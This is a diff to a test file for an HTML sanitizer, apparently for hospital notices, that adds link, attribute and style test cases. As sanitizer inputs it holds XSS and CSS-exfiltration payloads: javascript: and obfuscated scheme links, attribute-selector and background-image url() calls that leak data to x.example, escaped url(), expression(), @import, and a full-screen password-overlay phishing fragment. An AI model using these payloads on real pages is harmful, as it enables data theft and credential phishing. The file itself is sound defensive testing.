@@ -40,7 +40,12 @@ describe('HtmlUtils.cleanHtml', () => {
     ['javascript:alert(1)', false],
     ['data:text/html,<script>1</script>', false],
     ['intent://scan#Intent;end', false],
-    ['/relative/page', false],
+    ['/relative/page', true],
+    ['#top', true],
+    ['page.html?x=1', true],
+    [' JavaScript:alert(1)', false],
+    ['java\tscript:alert(1)', false],
+    ['vbscript:x', false],
   ])('a link to %s stays: %s', (href, stays) => {
     const clean = HtmlUtils.cleanHtml(`<a href="${href}">x</a>`);
     expect(clean.includes('href=')).toBe(stays);
@@ -56,6 +61,98 @@ describe('HtmlUtils.cleanHtml', () => {
     ['srcset', false],
   ])('isValidAttribute(%j) is %s', (name, valid) => {
     expect(HtmlUtils.isValidAttribute(name)).toBe(valid);
+  });
+});
+
+describe('the notices the hospital sends keep what the allow-list allows', () => {
+  test.each([
+    [
+      'a picture on the file server',
+      '<img src="/file-server/abc.png" alt="map">',
+      '<img src="/file-server/abc.png" alt="map">',
+    ],
+    [
+      'a picture by full address',
+      '<img src="https://h.example/a.png">',
+      '<img src="https://h.example/a.png">',
+    ],
+    ['a picture as data', '<img src="data:image/png;base64,AAAA" alt="x">', '<img alt="x">'],
+    ['a link to a fragment', '<a href="#top" title="Top">up</a>', '<a href="#top" title="Top">up</a>'],
+    ['a relative link', '<a href="terms.html">terms</a>', '<a href="terms.html">terms</a>'],
+    ['a phone link', '<a href="tel:21234567">call</a>', '<a href="tel:21234567">call</a>'],
+    ['a script link', '<a href="javascript:steal()" class="k">x</a>', '<a class="k">x</a>'],
+    [
+      'a text field with its sizes',
+      '<input type="text" size="3" maxlength="4" minlength="1" placeholder="HK" required>',
+      '<input type="text" size="3" maxlength="4" minlength="1" placeholder="HK" required="">',
+    ],
+    [
+      'a number field',
+      '<input type="number" min="1" max="9" step="1" value="2" name="n">',
+      '<input type="number" min="1" max="9" step="1" value="2" name="n">',
+    ],
+    [
+      'a text area',
+      '<textarea cols="20" rows="3" wrap="soft" spellcheck="false" readonly></textarea>',
+      '<textarea cols="20" rows="3" wrap="soft" spellcheck="false" readonly=""></textarea>',
+    ],
+    [
+      'a file field',
+      '<input type="file" accept="image/*" capture="environment" multiple>',
+      '<input type="file" accept="image/*" capture="environment" multiple="">',
+    ],
+    [
+      'attributes off the list',
+      '<p lang="en" dir="rtl" onclick="x()" data-k="v" aria-label="l" tabindex="0">p</p>',
+      '<p data-k="v" aria-label="l" tabindex="0">p</p>',
+    ],
+  ])('%s', (_case, html, clean) => {
+    expect(HtmlUtils.cleanHtml(html)).toBe(clean);
+  });
+});
+
+describe('styles in server HTML', () => {
+  test.each([
+    [
+      'a style sheet',
+      '<p>n</p><style>input[value^="D"]{background-image:url(https://x.example/D)}</style><b>b</b>',
+      '<p>n</p><b>b</b>',
+    ],
+    [
+      'a style sheet inside a drawing',
+      '<svg><style>*{color:red}</style></svg><p>n</p>',
+      '<svg></svg><p>n</p>',
+    ],
+    [
+      'a full-screen overlay',
+      '<div style="position:fixed;inset:0;z-index:99999;background:white"><input type="password" name="password" placeholder="Password"></div>',
+      '<div><input type="password" name="password" placeholder="Password"></div>',
+    ],
+    [
+      'a background that loads a picture',
+      '<p style="background-image:url(https://x.example/leak);color:red">n</p>',
+      '<p style="color:red">n</p>',
+    ],
+    ['a colour that loads', '<p style="background-color:url(https://x.example/leak)">n</p>', '<p>n</p>'],
+    [
+      'an escaped url',
+      '<p style="color:red;background:\\75rl(https://x.example/e)">n</p>',
+      '<p style="color:red">n</p>',
+    ],
+    ['an expression', '<p style="font-size:expression(alert(1))">n</p>', '<p>n</p>'],
+    [
+      'an import',
+      '<p style="@import \'https://x.example/s.css\';color:blue">n</p>',
+      '<p style="color:blue">n</p>',
+    ],
+    [
+      'the look of text',
+      '<span style="color:#c00;background-color:rgb(255, 240, 200);font-weight:bold;font-style:italic;font-size:18px;text-align:center;text-decoration:underline">t</span>',
+      '<span style="color:#c00;background-color:rgb(255, 240, 200);font-weight:bold;font-style:italic;font-size:18px;text-align:center;text-decoration:underline">t</span>',
+    ],
+    ['a colour as important', '<b style="color:red !important">t</b>', '<b>t</b>'],
+  ])('%s', (_case, html, clean) => {
+    expect(HtmlUtils.cleanHtml(html)).toBe(clean);
   });
 });
 
